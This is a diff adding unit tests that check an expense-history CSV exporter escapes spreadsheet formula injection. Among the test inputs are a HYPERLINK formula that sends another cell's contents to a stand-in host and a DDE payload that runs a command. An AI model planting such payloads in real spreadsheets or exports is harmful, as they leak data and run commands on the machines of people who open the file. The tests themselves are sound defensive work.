@@ -130,6 +130,59 @@ describe('buildHistoryCsv', () => {
   });
 });
 
+describe('buildHistoryCsv against formulas', () => {
+  // Each text goes into the note, the category name and the account name of one expense.
+  it.each<[string, string, string, string]>([
+    // label, text, as written between quotes, as written for a category
+    ['an equals sign', '=1+1', `"'=1+1"`, `'=1+1`],
+    ['a plus sign', '+62 812', `"'+62 812"`, `'+62 812`],
+    ['a minus sign', '-5 kg', `"'-5 kg"`, `'-5 kg`],
+    ['an at sign', '@SUM(A1)', `"'@SUM(A1)"`, `'@SUM(A1)`],
+    ['a tab', '\tgeser', `"'\tgeser"`, `'\tgeser`],
+    ['a carriage return', '\rbaris', `"'\rbaris"`, `"'\rbaris"`],
+    [
+      'a link that sends another cell away',
+      '=HYPERLINK("http://contoh.test/?x="&B2;"Klik")',
+      `"'=HYPERLINK(""http://contoh.test/?x=""&B2;""Klik"")"`,
+      `"'=HYPERLINK(""http://contoh.test/?x=""&B2;""Klik"")"`,
+    ],
+    ['a DDE call', "=cmd|' /C calc'!A0", `"'=cmd|' /C calc'!A0"`, `'=cmd|' /C calc'!A0`],
+    ['an apostrophe already', "'=1+1", `"'=1+1"`, `'=1+1`],
+    ['a space before the sign', ' =1+1', `" =1+1"`, ` =1+1`],
+    ['a sign further in', 'Bahan = 2+3', `"Bahan = 2+3"`, `Bahan = 2+3`],
+    ['a digit', '1+1', `"1+1"`, `1+1`],
+    ['a double quote', '"=1"', `"""=1"""`, `"""=1"""`],
+    ['a line feed', '\n=1', `"\n=1"`, `"\n=1"`],
+    ['a percent sign', '%50', `"%50"`, `%50`],
+  ])('starting with %s', (_, text, quoted, bare) => {
+    const named: CsvNames = { accountNameOf: () => text, categoryNameOf: () => text };
+    const row = tx({ id: 'f', date: '2025-04-01T08:00:00.000', note: text, amount: 12000 });
+    expect(buildHistoryCsv([row], named)).toBe(
+      `${HEADER}2025-04-01;Pengeluaran;${bare};${quoted};${quoted};12000\n`,
+    );
+  });
+
+  it('guards a transfer by the name it starts with and leaves its category alone', () => {
+    const named: CsvNames = {
+      accountNameOf: (id) => (id === 'acc-from' ? '-Kas' : '=Bank'),
+      categoryNameOf: () => '=never',
+    };
+    const row = tx({
+      id: 't',
+      date: '2025-04-02T00:00:00.000',
+      type: 'transfer',
+      accountId: 'acc-from',
+      toAccountId: 'acc-to',
+      categoryId: undefined,
+      note: '+ongkir',
+      amount: 50000,
+    });
+    expect(buildHistoryCsv([row], named)).toBe(
+      `${HEADER}2025-04-02;Transfer;Transfer;"'-Kas -> =Bank";"'+ongkir";50000\n`,
+    );
+  });
+});
+
 describe('csvFileName', () => {
   it('names the file by whole milliseconds', () => {
     expect(csvFileName(1741312800123.9)).toBe('rekatu_1741312800123.csv');
